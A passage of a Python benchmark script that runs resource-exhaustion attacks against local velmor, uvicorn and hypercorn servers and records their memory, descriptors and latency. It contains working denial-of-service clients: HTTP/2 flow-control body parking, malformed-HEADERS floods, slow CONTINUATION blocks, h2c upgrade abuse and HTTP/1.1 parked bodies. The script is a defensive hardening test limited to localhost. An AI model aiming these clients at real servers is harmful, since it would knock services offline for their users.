#!/usr/bin/env python3
"""Clients that make a server hold input no application has taken: request bodies parked
for applications that never read them, header blocks left unfinished, h2c upgrade bodies,
and HTTP/2 requests the server must reset itself. velmor beside a peer from the same run.

Each attack gets a fresh server serving bench/apps.py on 127.0.0.1 with its default
settings (velmor: access log off; uvicorn: httptools + uvloop; hypercorn: one uvloop
worker; the commands of bench/http1_bench.py). Attacks and their peers:

- `h2-park` (hypercorn): --h2-park-connections HTTP/2 connections (prior knowledge, one
  client process each) open up to --h2-park-streams streams each, `POST /park` (an
  application that sleeps without ever calling receive()), and send DATA as fast as the
  flow-control windows the server advertised allow (its SETTINGS_INITIAL_WINDOW_SIZE,
  SETTINGS_MAX_FRAME_SIZE and MAX_CONCURRENT_STREAMS, and every WINDOW_UPDATE it sends),
  for --h2-park-seconds. A stream the server resets is replaced by a new one; a connection
  it ends is opened again.
- `h2-starve` (hypercorn): as `h2-park`, but each connection first opens a `POST /upload`
  stream (an application that reads its body, and so waits in receive()) on which it never
  sends, and spends whatever credit that earns on its `/park` streams.
- `h1-park` (uvicorn): --h1-park-connections HTTP/1.1 connections send `POST /park` with
  `Content-Length: --h1-park-length` and then the body as fast as their sockets take it,
  for --h1-park-seconds.
- `h2-malformed-read` and `h2-malformed-noread` (hypercorn): one HTTP/2 connection sends
  --malformed-frames HEADERS frames, each opening a new stream with a header block that
  holds an empty field name (which the server must reset with RST_STREAM PROTOCOL_ERROR),
  prebuilt and written as fast as the socket takes them. The first variant reads
  everything the server sends meanwhile (in a second process), the second never reads
  while it sends (and reads what it can afterwards to find a GOAWAY). Reported: whether
  the server ended the connection with GOAWAY and its error code, when, after how many
  frames, and how many RST_STREAMs came back. A sender gives up once the server has taken
  nothing for 5 s, or after --malformed-seconds.
- `slow-continuation` (hypercorn): --continuation-connections HTTP/2 connections each send
  a HEADERS frame without END_HEADERS and then CONTINUATION frames of the server's largest
  frame size, evenly spread over --continuation-fill seconds, up to --continuation-block
  bytes of header block (below the 512 KiB and 512 frames a block may take on velmor), and
  hold it until the server ends the connection or --continuation-hold seconds have passed
  since the first frame. Reported: how many connections the server ended, and after how
  long.
- `h2c-upgrade` (uvicorn, which serves the request as HTTP/1.1, and hypercorn):
  --upgrade-connections HTTP/1.1 connections each send `POST /park` with `Upgrade: h2c`,
  `HTTP2-Settings`, `Connection: Upgrade, HTTP2-Settings` and a --upgrade-body body as
  fast as the socket takes it, send the connection preface once a 101 comes back, and
  hold the connection until --upgrade-seconds have passed.
- `h1-depart` (uvicorn): --depart-connections HTTP/1.1 connections each send `POST
  /park?--depart-hold` with a --depart-body body as fast as the socket takes it, and reset
  the connection (SO_LINGER 0) --depart-seconds after the attack's start. Their
  applications sleep on for --depart-hold seconds from their start, so the runs of
  clients that left end together after the connections have gone. Reported besides: the
  RSS and descriptors one second after the resets, and --settle seconds after every run
  has ended (the row's "after").

Except in `h1-depart`, the application sleeps past the attack and the settling time, so that whatever the server
still holds afterwards is held for clients that have left, not for applications that
ended. For each attack and server the script prints: the serving process's resident
memory (VmRSS of the process that serves: the child of the `velmor` command, hypercorn's
worker, uvicorn itself) sampled every 50 ms, as growth above its value right before the
attack (the peak, and the value --settle seconds after the attack ended); its open
descriptors (/proc/PID/fd) right before the attack and --settle seconds after it (a
connection the server still holds shows there, memory its allocator kept does not); the
fresh `GET /` requests a second client timed meanwhile on a new HTTP/1.1 connection every
75 ms (from the attack's start to the end of the settling time: how many, how many failed,
median and maximum latency); then the attack's own figures.

A server whose RSS passes --rss-limit-mb (default 1800) has its attack stopped at once
(the row says so): the current build holds gigabytes under some of these attacks, and the
machine is shared. Scale the sizes down rather than raise the limit.

    .venv/bin/python bench/hostile_held_input.py [--only KINDS,SERVERS] [--velmor-python PATH]
                                                 [--settle 5] [--rss-limit-mb 1800]
                                                 [sizes: see --help]

`--velmor-python` runs velmor from another interpreter (e.g. another build's .venv), so
that two builds can be compared. Traffic goes to 127.0.0.1 only; every client and server
has a deadline.
"""

from __future__ import annotations

import argparse
import base64
import multiprocessing
import os
import selectors
import signal
import socket
import statistics
import struct
import subprocess
import sys
import tempfile
import threading
import time
from dataclasses import dataclass, field
from pathlib import Path

HERE = Path(__file__).resolve().parent
sys.path.insert(0, str(HERE))

import http1_bench  # noqa: E402  (server start-up, /proc helpers)
from hostile_h2_flood import probe  # noqa: E402  (a fresh GET / timed to its full answer)

MP = multiprocessing.get_context("fork")
KiB, MiB, GiB = 1 << 10, 1 << 20, 1 << 30

KINDS = ("h2-park", "h2-starve", "h1-park", "h2-malformed-read", "h2-malformed-noread",
         "slow-continuation", "h2c-upgrade", "h1-depart")
SERVERS = ("velmor", "uvicorn", "hypercorn")
PEERS = {
    "h2-park": ("velmor", "hypercorn"),
    "h2-starve": ("velmor", "hypercorn"),
    "h1-park": ("velmor", "uvicorn"),
    "h2-malformed-read": ("velmor", "hypercorn"),
    "h2-malformed-noread": ("velmor", "hypercorn"),
    "slow-continuation": ("velmor", "hypercorn"),
    "h2c-upgrade": ("velmor", "uvicorn", "hypercorn"),
    "h1-depart": ("velmor", "uvicorn"),
}
SAMPLE_S = 0.05
# A malformed-HEADERS sender gives up once the server has taken nothing for this long.
STALL_S = 5.0
PROBE_INTERVAL_S = 0.075


# ---- HTTP/2 frames ---------------------------------------------------------------------

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, PRIORITY, RST_STREAM, SETTINGS, PUSH_PROMISE, PING, GOAWAY, WINDOW_UPDATE, \
    CONTINUATION = range(10)
END_STREAM = ACK = 0x1
END_HEADERS = 0x4
INITIAL_WINDOW_SIZE, MAX_FRAME_SIZE, MAX_CONCURRENT_STREAMS = 4, 5, 3
PROTOCOL_ERROR, ENHANCE_YOUR_CALM = 0x1, 0xB
ERROR_NAMES = {0x0: "NO_ERROR", 0x1: "PROTOCOL_ERROR", 0x2: "INTERNAL_ERROR",
               0x3: "FLOW_CONTROL_ERROR", 0x6: "FRAME_SIZE_ERROR", 0x7: "REFUSED_STREAM",
               0x8: "CANCEL", 0x9: "COMPRESSION_ERROR", 0xB: "ENHANCE_YOUR_CALM"}
DEFAULT_WINDOW = 65_535
DEFAULT_FRAME_SIZE = 16_384


def frame(kind: int, flags: int, stream: int, payload: bytes = b"") -> bytes:
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def frame_head(kind: int, flags: int, stream: int, length: int) -> bytes:
    return struct.pack(">I", length)[1:] + bytes([kind, flags]) + struct.pack(">I", stream)


CLIENT_START = PREFACE + frame(SETTINGS, 0, 0)
SETTINGS_ACK = frame(SETTINGS, ACK, 0)


def hpack_int(value: int, prefix_bits: int, first: int = 0) -> bytes:
    """An HPACK integer with an N-bit prefix (RFC 7541 §5.1); `first` holds the bits above
    the prefix."""
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    out = bytearray([first | limit])
    value -= limit
    while value >= 128:
        out.append(0x80 | (value & 0x7F))
        value >>= 7
    out.append(value)
    return bytes(out)


def hpack_string(data: bytes) -> bytes:
    return hpack_int(len(data), 7) + data  # not Huffman-coded


def request_block(method: str, path: str, authority: str) -> bytes:
    """A request's header block from the static table and literals without indexing, so
    that the same bytes are valid for every stream of a connection (no table change)."""
    method_index = {"GET": b"\x82", "POST": b"\x83"}[method]
    return (method_index + b"\x86"  # :scheme http
            + b"\x04" + hpack_string(path.encode())  # :path, literal, name index 4
            + b"\x01" + hpack_string(authority.encode()))  # :authority, name index 1


def malformed_block(authority: str) -> bytes:
    """GET / with one more field whose name is empty: a malformed request (RFC 9113 §8.2.1)
    that the server must reset, the HPACK state staying the same."""
    return (request_block("GET", "/", authority)
            + b"\x00" + hpack_string(b"") + hpack_string(b"x"))


def padded_block(authority: str, size: int, field_value: int = 4000) -> bytes:
    """A valid request header block of `size` bytes (when that leaves room for one field
    after the request's own): GET / and then `x-pad-N` fields (literals without indexing),
    the last one sized to fit exactly."""
    block = bytearray(request_block("GET", "/", authority))

    def padding_field(name: str, value: int) -> bytes:
        return b"\x00" + hpack_string(name.encode()) + hpack_int(value, 7) + b"v" * value

    n = 0
    while size - len(block) > field_value + 64:
        block += padding_field(f"x-pad-{n}", field_value)
        n += 1
    rest = size - len(block)
    # The value's length takes 1 to 3 bytes, so some sizes fit only with a longer name.
    for extra in range(4):
        name = f"x-pad-{n}" + "p" * extra
        head = 1 + len(hpack_string(name.encode()))
        for width in (1, 2, 3):
            value = rest - head - width
            if value >= 0 and len(hpack_int(value, 7)) == width:
                return bytes(block + padding_field(name, value))
    return bytes(block)


class FrameReader:
    """Splits the bytes a server sends into frames (type, flags, stream, payload)."""

    def __init__(self) -> None:
        self.buffer = bytearray()

    def feed(self, data: bytes) -> list[tuple[int, int, int, bytes]]:
        self.buffer += data
        frames = []
        buf = self.buffer
        offset = 0
        while len(buf) - offset >= 9:
            length = int.from_bytes(buf[offset:offset + 3], "big")
            end = offset + 9 + length
            if len(buf) < end:
                break
            stream = int.from_bytes(buf[offset + 5:offset + 9], "big") & 0x7FFFFFFF
            frames.append((buf[offset + 3], buf[offset + 4], stream, bytes(buf[offset + 9:end])))
            offset = end
        del buf[:offset]
        return frames


def parse_settings(payload: bytes) -> dict[int, int]:
    return {k: v for k, v in (struct.unpack_from(">HI", payload, i) for i in range(0, len(payload) - 5, 6))}


def goaway_fields(payload: bytes) -> tuple[int, int]:
    last, code = struct.unpack_from(">II", payload)
    return last & 0x7FFFFFFF, code


def error_name(code: int) -> str:
    return ERROR_NAMES.get(code, f"0x{code:x}")


def server_settings(port: int, timeout: float = 5.0) -> dict[int, int]:
    """The SETTINGS the server sends first on an HTTP/2 connection (prior knowledge)."""
    with socket.create_connection(("127.0.0.1", port), timeout=timeout) as sock:
        sock.sendall(CLIENT_START)
        reader = FrameReader()
        while True:
            data = sock.recv(65536)
            if not data:
                raise ConnectionError("the server closed before its SETTINGS")
            for kind, flags, _, payload in reader.feed(data):
                if kind == SETTINGS and not flags & ACK:
                    return parse_settings(payload)


def connect(port: int, timeout: float = 10.0) -> socket.socket:
    """A connected socket, retried while the listen backlog is full."""
    deadline = time.monotonic() + timeout
    while True:
        try:
            return socket.create_connection(("127.0.0.1", port), timeout=timeout)
        except OSError:
            if time.monotonic() > deadline:
                raise
            time.sleep(0.01)


# ---- h2-park ---------------------------------------------------------------------------

@dataclass
class H2ParkConnection:
    """One attacking HTTP/2 connection: its windows and its open streams."""
    sock: socket.socket
    block: bytes
    streams_wanted: int
    # The head of a stream opened first, on which nothing is sent (its application waits
    # for the body), or nothing.
    starve_block: bytes | None = None
    reader: FrameReader = field(default_factory=FrameReader)
    conn_window: int = DEFAULT_WINDOW
    initial_window: int = DEFAULT_WINDOW
    frame_size: int = DEFAULT_FRAME_SIZE
    max_streams: int = 100
    next_stream: int = 1
    windows: dict[int, int] = field(default_factory=dict)  # open stream -> its send window
    out: bytearray = field(default_factory=bytearray)
    have_settings: bool = False
    ended: str = ""

    def handle(self, data: bytes, stats: dict) -> None:
        for kind, flags, stream, payload in self.reader.feed(data):
            if kind == SETTINGS and not flags & ACK:
                settings = parse_settings(payload)
                if INITIAL_WINDOW_SIZE in settings:
                    delta = settings[INITIAL_WINDOW_SIZE] - self.initial_window
                    self.initial_window = settings[INITIAL_WINDOW_SIZE]
                    for s in self.windows:
                        self.windows[s] += delta
                self.frame_size = settings.get(MAX_FRAME_SIZE, self.frame_size)
                self.max_streams = settings.get(MAX_CONCURRENT_STREAMS, self.max_streams)
                self.out += SETTINGS_ACK
                self.have_settings = True
            elif kind == WINDOW_UPDATE:
                increment = struct.unpack(">I", payload)[0] & 0x7FFFFFFF
                if stream == 0:
                    self.conn_window += increment
                elif stream in self.windows:
                    self.windows[stream] += increment
            elif kind == PING and not flags & ACK:
                self.out += frame(PING, ACK, 0, payload)
            elif kind == RST_STREAM:
                if self.windows.pop(stream, None) is not None:
                    stats["streams_reset"] += 1
            elif kind == GOAWAY:
                _, code = goaway_fields(payload)
                self.ended = f"GOAWAY {error_name(code)}"

    def open_streams(self, stats: dict) -> None:
        if self.starve_block is not None and self.next_stream == 1:
            self.out += frame(HEADERS, END_HEADERS, 1, self.starve_block)
            self.next_stream = 3
            stats["streams_opened"] += 1
        # The waiting stream counts towards the server's limit on streams.
        room = self.max_streams - (1 if self.starve_block is not None else 0)
        while len(self.windows) < min(self.streams_wanted, room) and self.next_stream < 2**31 - 2:
            stream = self.next_stream
            self.next_stream += 2
            self.out += frame(HEADERS, END_HEADERS, stream, self.block)
            self.windows[stream] = self.initial_window
            stats["streams_opened"] += 1

    def fill(self, payload: bytes, budget: int, stats: dict) -> None:
        """Appends DATA frames, round robin over the streams, within the windows."""
        parts = [bytes(self.out)] if self.out else []
        self.out.clear()
        queued = 0
        progress = True
        while queued < budget and self.conn_window > 0 and progress:
            progress = False
            for stream, window in self.windows.items():
                n = min(self.frame_size, window, self.conn_window, budget - queued)
                if n <= 0:
                    continue
                parts.append(frame_head(DATA, 0, stream, n))
                parts.append(payload if n == len(payload) else payload[:n])
                self.windows[stream] = window - n
                self.conn_window -= n
                queued += n
                progress = True
                if queued >= budget or self.conn_window <= 0:
                    break
        stats["data_bytes"] += queued
        self.out += b"".join(parts)


def h2_park_client(port: int, path: str, streams: int, until: float, stop, results,
                   starve: bool = False) -> None:
    """One attacking connection at a time until `until`, reconnecting when the server ends
    one. With `starve`, each connection first opens a `POST /upload` (an application that
    reads) on which it never sends."""
    stats = {"connections": 0, "ended_by_server": 0, "streams_opened": 0, "streams_reset": 0,
             "data_bytes": 0, "endings": []}
    block = request_block("POST", path, f"127.0.0.1:{port}")
    starve_block = request_block("POST", "/upload", f"127.0.0.1:{port}") if starve else None
    while time.monotonic() < until and not stop.is_set():
        try:
            sock = connect(port)
        except OSError:
            time.sleep(0.05)
            continue
        stats["connections"] += 1
        conn = H2ParkConnection(sock, block, streams, starve_block)
        ending = _run_h2_park(conn, until, stop, stats)
        if ending:
            stats["ended_by_server"] += 1
            stats["endings"].append(ending)
        sock.close()
    results.put(stats)


def _run_h2_park(conn: H2ParkConnection, until: float, stop, stats: dict) -> str:
    sock = conn.sock
    sock.setblocking(False)
    conn.out += CLIENT_START
    payload = b"\0" * DEFAULT_FRAME_SIZE
    selector = selectors.DefaultSelector()
    selector.register(sock, selectors.EVENT_READ | selectors.EVENT_WRITE)
    pending = memoryview(b"")
    try:
        while time.monotonic() < until and not stop.is_set():
            if not pending:
                if conn.have_settings:
                    if len(payload) != conn.frame_size:
                        payload = b"\0" * conn.frame_size
                    conn.open_streams(stats)
                    conn.fill(payload, 1 * MiB, stats)
                pending = memoryview(bytes(conn.out))
                conn.out.clear()
            events = selectors.EVENT_READ | (selectors.EVENT_WRITE if pending else 0)
            selector.modify(sock, events)
            for _, ready in selector.select(0.05):
                if ready & selectors.EVENT_READ:
                    try:
                        data = sock.recv(1 << 16)
                    except BlockingIOError:
                        data = None
                    if data == b"":
                        return conn.ended or "closed"
                    if data:
                        conn.handle(data, stats)
                        if conn.ended:
                            return conn.ended
                if ready & selectors.EVENT_WRITE and pending:
                    try:
                        sent = sock.send(pending)
                    except BlockingIOError:
                        sent = 0
                    pending = pending[sent:]
        return ""
    except OSError as e:
        return conn.ended or type(e).__name__
    finally:
        selector.close()


# ---- HTTP/1.1 senders: h1-park and h2c-upgrade ------------------------------------------

class H1Sending:
    """One HTTP/1.1 attacking connection: what it still has to send, its answer so far."""
    __slots__ = ("sock", "connected", "head", "body_left", "answer", "preface_sent")

    def __init__(self, sock: socket.socket, head: bytes, body_length: int) -> None:
        self.sock = sock
        self.connected = False
        self.head = memoryview(head)
        self.body_left = body_length
        self.answer = b""  # up to the status line
        self.preface_sent = False


def h1_sender(port: int, head: bytes, body_length: int, count: int, until: float, stop, results,
              upgrade: bool = False, pending_connects: int = 64, reset: bool = False) -> None:
    """`count` connections, each sending `head` and then `body_length` body bytes as fast as
    its socket takes them; with `upgrade`, the HTTP/2 connection preface once the server
    answers 101. Connections are opened without blocking, at most `pending_connects` at a
    time, while the open ones send. All are held open until `until`, then closed, with
    `reset` by a reset (SO_LINGER 0) rather than a FIN."""
    stats = {"connections": 0, "connect_failures": 0, "body_bytes": 0, "bodies_complete": 0,
             "ended_by_server": 0, "statuses": {}}
    chunk = memoryview(b"\0" * (256 * KiB))
    selector = selectors.DefaultSelector()
    socks = []
    opened = connecting = 0
    read_write = selectors.EVENT_READ | selectors.EVENT_WRITE

    def end(c: H1Sending, by_server: bool) -> None:
        if by_server:
            stats["ended_by_server"] += 1
        selector.unregister(c.sock)

    try:
        while time.monotonic() < until and not stop.is_set():
            while opened < count and connecting < pending_connects:
                sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
                sock.setblocking(False)
                sock.connect_ex(("127.0.0.1", port))
                socks.append(sock)
                selector.register(sock, selectors.EVENT_WRITE, H1Sending(sock, head, body_length))
                opened += 1
                connecting += 1
            if not selector.get_map():
                break
            for key, ready in selector.select(0.05):
                c: H1Sending = key.data
                sock = c.sock
                if not c.connected:
                    connecting -= 1
                    if sock.getsockopt(socket.SOL_SOCKET, socket.SO_ERROR):
                        stats["connect_failures"] += 1
                        end(c, by_server=False)
                        continue
                    c.connected = True
                    stats["connections"] += 1
                    selector.modify(sock, read_write, c)
                    continue
                if ready & selectors.EVENT_READ:
                    try:
                        data = sock.recv(1 << 16)
                    except BlockingIOError:
                        data = None
                    except OSError:
                        data = b""
                    if data == b"":
                        end(c, by_server=True)
                        continue
                    if data and c.answer is not None:
                        c.answer += data
                        if b"\r\n" in c.answer:
                            status = c.answer.split(b"\r\n", 1)[0].decode("latin-1")[:40]
                            stats["statuses"][status] = stats["statuses"].get(status, 0) + 1
                            c.answer = None  # counted: what follows is not looked at
                            if upgrade and status.split()[1:2] == ["101"] and not c.preface_sent:
                                c.head = memoryview(bytes(c.head) + CLIENT_START)
                                c.preface_sent = True
                                selector.modify(sock, read_write, c)
                if ready & selectors.EVENT_WRITE:
                    try:
                        if c.head:
                            c.head = c.head[sock.send(c.head):]
                        elif c.body_left > 0:
                            sent = sock.send(chunk[:min(len(chunk), c.body_left)])
                            c.body_left -= sent
                            stats["body_bytes"] += sent
                            if c.body_left == 0:
                                stats["bodies_complete"] += 1
                    except BlockingIOError:
                        pass
                    except OSError:
                        end(c, by_server=True)
                        continue
                    if not c.head and c.body_left == 0:
                        selector.modify(sock, selectors.EVENT_READ, c)
    finally:
        selector.close()
        for sock in socks:
            if reset:
                try:
                    sock.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, struct.pack("ii", 1, 0))
                except OSError:
                    pass
            sock.close()
    results.put(stats)


def h1_park_head(port: int, path: str, length: int) -> bytes:
    return (f"POST {path} HTTP/1.1\r\nHost: 127.0.0.1:{port}\r\n"
            f"Content-Type: application/octet-stream\r\nContent-Length: {length}\r\n\r\n").encode()


# SETTINGS_MAX_CONCURRENT_STREAMS = 100, as the HTTP2-Settings header carries it.
UPGRADE_SETTINGS = base64.urlsafe_b64encode(struct.pack(">HI", MAX_CONCURRENT_STREAMS, 100)).rstrip(b"=")


def h2c_upgrade_head(port: int, path: str, length: int) -> bytes:
    return (f"POST {path} HTTP/1.1\r\nHost: 127.0.0.1:{port}\r\n"
            f"Connection: Upgrade, HTTP2-Settings\r\nUpgrade: h2c\r\n"
            f"HTTP2-Settings: {UPGRADE_SETTINGS.decode()}\r\n"
            f"Content-Type: application/octet-stream\r\nContent-Length: {length}\r\n\r\n").encode()


# ---- h2-malformed ------------------------------------------------------------------------

def malformed_batches(port: int, frames: int, batch: int = 2048) -> list[bytes]:
    """`frames` HEADERS frames (END_STREAM | END_HEADERS) on streams 1, 3, 5, ..., each with
    the malformed block, in batches of `batch` frames."""
    block = malformed_block(f"127.0.0.1:{port}")
    prefix = struct.pack(">I", len(block))[1:] + bytes([HEADERS, END_STREAM | END_HEADERS])
    pack = struct.Struct(">I").pack
    out = []
    for first in range(0, frames, batch):
        count = min(batch, frames - first)
        out.append(b"".join(prefix + pack(2 * i + 1) + block for i in range(first, first + count)))
    return out


def read_server_frames(sock: socket.socket, until: float, sender_done, sent_frames,
                       start: float) -> dict:
    """Reads and counts the server's frames until it ends the connection, `until`, or, once
    `sender_done` is set (at once when it is None), the server has sent nothing for a
    second."""
    stats = {"rst_streams": 0, "rst_codes": {}, "goaway": "", "goaway_last_stream": None,
             "goaway_after_s": None, "frames_sent_at_goaway": None, "closed_by_server": False}
    reader = FrameReader()
    sock.settimeout(0.2)
    last_data = time.monotonic()
    while time.monotonic() < until:
        try:
            data = sock.recv(1 << 20)
        except socket.timeout:
            if ((sender_done is None or sender_done.is_set())
                    and time.monotonic() - last_data > 1.0):
                break
            continue
        except OSError:
            stats["closed_by_server"] = True
            break
        last_data = time.monotonic()
        if not data:
            stats["closed_by_server"] = True
            break
        for kind, _, _, payload in reader.feed(data):
            if kind == RST_STREAM:
                stats["rst_streams"] += 1
                code = error_name(struct.unpack(">I", payload)[0])
                stats["rst_codes"][code] = stats["rst_codes"].get(code, 0) + 1
            elif kind == GOAWAY and not stats["goaway"]:
                last, code = goaway_fields(payload)
                stats["goaway"] = error_name(code)
                stats["goaway_last_stream"] = last
                stats["goaway_after_s"] = time.monotonic() - start
                if sent_frames is not None:
                    stats["frames_sent_at_goaway"] = sent_frames.value
    return stats


def malformed_reader(sock: socket.socket, until: float, stop, sender_done, sent_frames,
                     start: float, results) -> None:
    stats = read_server_frames(sock, until, sender_done, sent_frames, start)
    if stats["closed_by_server"] or stats["goaway"]:
        stop.set()  # the connection is over: the sender need not go on
    results.put(stats)


# ---- slow-continuation -------------------------------------------------------------------

def continuation_client(port: int, count: int, block_size: int, frame_size: int, fill: float,
                        hold: float, stop, results) -> None:
    """`count` connections, each sending one header block of `block_size` bytes in frames of
    `frame_size`, spread evenly over `fill` seconds, without END_HEADERS; held until the
    server ends them or `hold` seconds after the first frame."""
    block = padded_block(f"127.0.0.1:{port}", block_size)
    pieces = [block[i:i + frame_size] for i in range(0, len(block), frame_size)]
    frames = [frame(HEADERS, END_STREAM, 1, pieces[0])] + [frame(CONTINUATION, 0, 1, p) for p in pieces[1:]]
    stats = {"connections": 0, "frames_sent": 0, "block_bytes": 0, "ended_by_server": 0,
             "end_after_s": [], "goaways": {}, "unended": 0}
    socks = []
    for _ in range(count):
        if stop.is_set():
            break
        try:
            sock = connect(port)
            sock.sendall(CLIENT_START + SETTINGS_ACK)
        except OSError:
            continue
        sock.setblocking(False)
        socks.append(sock)
    stats["connections"] = len(socks)
    start = time.monotonic()
    step = fill / max(1, len(frames) - 1)
    # Connection i starts i/len(socks) of a step late, so the sends are spread evenly.
    offsets = [step * i / max(1, len(socks)) for i in range(len(socks))]
    next_frame = [0] * len(socks)
    ended: list[float | None] = [None] * len(socks)
    readers = [FrameReader() for _ in socks]
    selector = selectors.DefaultSelector()
    for i, sock in enumerate(socks):
        selector.register(sock, selectors.EVENT_READ, i)
    try:
        while time.monotonic() < start + hold and not stop.is_set() and selector.get_map():
            now = time.monotonic()
            for i, sock in enumerate(socks):
                if ended[i] is not None or next_frame[i] >= len(frames):
                    continue
                if now - start >= offsets[i] + step * next_frame[i]:
                    data = frames[next_frame[i]]
                    try:
                        sent = sock.send(data)
                    except BlockingIOError:
                        continue
                    except OSError:
                        ended[i] = now - start
                        selector.unregister(sock)
                        continue
                    if sent < len(data):  # rare: finish it blocking
                        sock.setblocking(True)
                        try:
                            sock.sendall(data[sent:])
                        except OSError:
                            ended[i] = now - start
                            selector.unregister(sock)
                            continue
                        finally:
                            sock.setblocking(False)
                    next_frame[i] += 1
                    stats["frames_sent"] += 1
                    stats["block_bytes"] += len(data) - 9
            for key, _ in selector.select(min(0.02, step / 4)):
                i = key.data
                try:
                    data = socks[i].recv(1 << 16)
                except BlockingIOError:
                    continue
                except OSError:
                    data = b""
                for kind, _, _, payload in readers[i].feed(data) if data else ():
                    if kind == GOAWAY:
                        name = error_name(goaway_fields(payload)[1])
                        stats["goaways"][name] = stats["goaways"].get(name, 0) + 1
                if not data:
                    ended[i] = time.monotonic() - start
                    selector.unregister(socks[i])
    finally:
        selector.close()
        for sock in socks:
            sock.close()
    finished = [t for t in ended if t is not None]
    stats["ended_by_server"] = len(finished)
    stats["unended"] = len(socks) - len(finished)
    stats["end_after_s"] = finished
    results.put(stats)


# ---- measuring ---------------------------------------------------------------------------

def vm_kib(pid: int, field_name: str = "VmRSS") -> int:
    try:
        for line in Path(f"/proc/{pid}/status").read_text().splitlines():
            if line.startswith(field_name + ":"):
                return int(line.split()[1])
    except OSError:
        pass
    return 0


def descriptors(pid: int) -> int:
    try:
        return len(os.listdir(f"/proc/{pid}/fd"))
    except OSError:
        return 0


class Sampler(threading.Thread):
    """The serving process's VmRSS every 50 ms; sets `stop` (the attack's) once it passes
    `limit_kib`."""

    def __init__(self, pid: int, limit_kib: int, stop) -> None:
        super().__init__(daemon=True)
        self.pid, self.limit_kib, self.stop_attack = pid, limit_kib, stop
        self.samples: list[tuple[float, int]] = []
        self.tripped = False
        self.done = threading.Event()

    def run(self) -> None:
        while not self.done.is_set():
            kib = vm_kib(self.pid)
            self.samples.append((time.monotonic(), kib))
            if kib > self.limit_kib and not self.tripped:
                self.tripped = True
                self.stop_attack.set()
            self.done.wait(SAMPLE_S)

    def value_at(self, when: float) -> int:
        """The last sample taken at or before `when`."""
        before = [kib for t, kib in self.samples if t <= when]
        return before[-1] if before else 0

    def peak(self) -> int:
        return max((kib for _, kib in self.samples), default=0)


class Prober(threading.Thread):
    """A fresh GET / on a new HTTP/1.1 connection every 75 ms, each timed to its full answer
    (`check(port)`: its seconds, or None when it failed)."""

    def __init__(self, port: int, check=probe) -> None:
        super().__init__(daemon=True)
        self.port = port
        self.check = check
        self.latencies: list[float] = []
        self.failures = 0
        self.done = threading.Event()

    def run(self) -> None:
        next_at = time.monotonic()
        while not self.done.is_set():
            t = self.check(self.port)
            if t is None:
                self.failures += 1
            else:
                self.latencies.append(t)
            next_at += PROBE_INTERVAL_S
            self.done.wait(max(0.0, next_at - time.monotonic()))
            next_at = max(next_at, time.monotonic() - PROBE_INTERVAL_S)


def merge(parts: list[dict]) -> dict:
    """Sums numbers, joins lists and adds up counting dicts of the clients' reports."""
    out: dict = {}
    for part in parts:
        for key, value in part.items():
            if isinstance(value, bool) or value is None or isinstance(value, str):
                out[key] = out.get(key) or value
            elif isinstance(value, (int, float)):
                out[key] = out.get(key, 0) + value
            elif isinstance(value, list):
                out.setdefault(key, []).extend(value)
            elif isinstance(value, dict):
                into = out.setdefault(key, {})
                for k, v in value.items():
                    into[k] = into.get(k, 0) + v
    return out


# ---- servers -------------------------------------------------------------------------------

def start_server(name: str, log_dir: Path, velmor_python: str) -> http1_bench.Server:
    """bench/http1_bench.py's server (its commands, serving apps:app), velmor run by
    `velmor_python`; waits until it answers."""
    bench_command = http1_bench.server_command

    def command(server: str, port: int, logs: Path) -> list[str]:
        cmd = bench_command(server, port, logs)
        return [velmor_python, *cmd[1:]] if server == "velmor" else cmd

    http1_bench.server_command = command
    try:
        server = http1_bench.Server(name, log_dir)
    finally:
        http1_bench.server_command = bench_command
    try:
        server.wait_ready()
    except BaseException:
        stop_server(server)
        raise
    return server


def serving_pid(server: http1_bench.Server) -> int:
    """The process that serves: the child of the `velmor` command, hypercorn's worker (not
    its multiprocessing resource tracker), uvicorn's only process."""
    pid = server.proc.pid
    if server.name == "velmor":
        return http1_bench.velmor_server_pid(pid)
    for child in http1_bench.process_tree(pid)[1:]:
        try:
            if b"spawn_main" in Path(f"/proc/{child}/cmdline").read_bytes():
                return child
        except OSError:
            pass
    return pid


def stop_server(server: http1_bench.Server, grace: float = 10.0) -> None:
    """SIGTERM, then SIGKILL to the whole tree after `grace` seconds."""
    proc = server.proc
    if proc.poll() is None:
        tree = http1_bench.process_tree(proc.pid)
        proc.send_signal(signal.SIGTERM)
        try:
            proc.wait(timeout=grace)
        except subprocess.TimeoutExpired:
            for pid in reversed(tree):
                try:
                    os.kill(pid, signal.SIGKILL)
                except ProcessLookupError:
                    pass
            proc.wait()
    for pid in http1_bench.process_tree(proc.pid) if proc.poll() is None else ():
        try:
            os.kill(pid, signal.SIGKILL)
        except ProcessLookupError:
            pass
    server._log.close()


# ---- one attack ------------------------------------------------------------------------------

@dataclass
class Outcome:
    kind: str
    server: str
    start_kib: int
    peak_kib: int
    after_kib: int
    capped: bool
    probes: list[float]
    probe_failures: int
    attack_seconds: float
    figures: dict
    fds_start: int = 0
    fds_after: int = 0

    @property
    def peak_growth_mb(self) -> float:
        return (self.peak_kib - self.start_kib) / 1024

    @property
    def after_growth_mb(self) -> float:
        return (self.after_kib - self.start_kib) / 1024


def attack_seconds(kind: str, args: argparse.Namespace) -> float:
    """How long the attack itself lasts at most (the clients' own deadline)."""
    return {"h2-park": args.h2_park_seconds, "h2-starve": args.h2_park_seconds,
            "h1-park": args.h1_park_seconds,
            "h2-malformed-read": args.malformed_seconds, "h2-malformed-noread": args.malformed_seconds,
            "slow-continuation": args.continuation_hold, "h2c-upgrade": args.upgrade_seconds,
            "h1-depart": args.depart_seconds}[kind]


def launch(kind: str, port: int, args: argparse.Namespace, stop, results) -> tuple[list, float]:
    """Starts the attack's client processes; returns them and the attack's start."""
    park = f"/park?{attack_seconds(kind, args) + args.settle + 3:g}"
    start = time.monotonic()
    until = start + attack_seconds(kind, args)
    procs = []

    def spawn(target, *a) -> None:
        p = MP.Process(target=target, args=a, daemon=False)
        p.start()
        procs.append(p)

    if kind in ("h2-park", "h2-starve"):
        for _ in range(args.h2_park_connections):
            spawn(h2_park_client, port, park, args.h2_park_streams, until, stop, results,
                  kind == "h2-starve")
    elif kind in ("h1-park", "h2c-upgrade"):
        upgrade = kind == "h2c-upgrade"
